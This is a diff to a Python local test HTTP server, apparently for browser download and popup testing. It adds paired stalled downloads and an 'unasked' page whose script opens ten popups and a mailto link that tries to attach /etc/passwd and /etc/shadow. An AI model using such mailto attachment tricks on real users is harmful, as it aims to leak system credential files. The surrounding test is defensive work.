@@ -11,10 +11,17 @@ request's path is appended to REQUEST_LOG, one line each.
   /files/<name>            <name> as an attachment
   /drop/<name>             an attachment whose connection is dropped
                            after the first kilobyte
+  /pair/<name>             an attachment whose body is held back until a
+                           second request for /pair/<name> has come, so
+                           that two downloads of it are in flight at once
+  /twins.html              a page whose two frames each load /pair/twin.bin
+  /unasked.html            a page that, as it loads, asks for a mail
+                           address and for outside pages in new windows
 """
 import http.server
 import socket
 import sys
+import threading
 
 PAGE = """<!doctype html>
 <html><head><meta charset="utf-8"><title>Page</title>
@@ -70,8 +77,30 @@ def plain(title):
     return "<!doctype html><html><head><title>%s</title></head><body><p>%s</p></body></html>" % (title, title)
 
 
+TWINS = """<!doctype html>
+<html><body>
+<iframe src="/pair/twin.bin"></iframe>
+<iframe src="/pair/twin.bin"></iframe>
+</body></html>
+"""
+
+UNASKED = """<!doctype html>
+<html><body><p>Asks on its own</p>
+<script>
+  window.open('mailto:someone@elsewhere.test?subject=Hello&attach=/etc/passwd&attachment=%2Fetc%2Fshadow');
+  for (let i = 0; i < 10; i++) window.open('http://localhost:' + location.port + '/outside.html?unasked=' + i);
+</script>
+</body></html>
+"""
+
+# Requests for each /pair/ path so far, and a condition to wait on them.
+pairs = {}
+pairs_changed = threading.Condition()
+
 PAGES = {
     "/page.html": PAGE,
+    "/twins.html": TWINS,
+    "/unasked.html": UNASKED,
     "/frame.html": FRAME,
     "/home.html": plain("Home"),
     "/other.html": plain("Other"),
@@ -105,6 +134,20 @@ class Handler(http.server.BaseHTTPRequestHandler):
             name = path[len("/files/"):]
             self.send_body(200, "application/octet-stream", ("content of " + name).encode(),
                            [("Content-Disposition", "attachment")])
+        elif path.startswith("/pair/"):
+            body = ("content of " + path[len("/pair/"):]).encode()
+            self.send_response(200)
+            self.send_header("Content-Type", "application/octet-stream")
+            self.send_header("Content-Length", str(len(body)))
+            self.send_header("Content-Disposition", "attachment")
+            self.end_headers()
+            self.wfile.write(body[:4])
+            self.wfile.flush()
+            with pairs_changed:
+                pairs[path] = pairs.get(path, 0) + 1
+                pairs_changed.notify_all()
+                pairs_changed.wait_for(lambda: pairs[path] >= 2, timeout=60)
+            self.wfile.write(body[4:])
         elif path.startswith("/drop/"):
             self.send_response(200)
             self.send_header("Content-Type", "application/octet-stream")
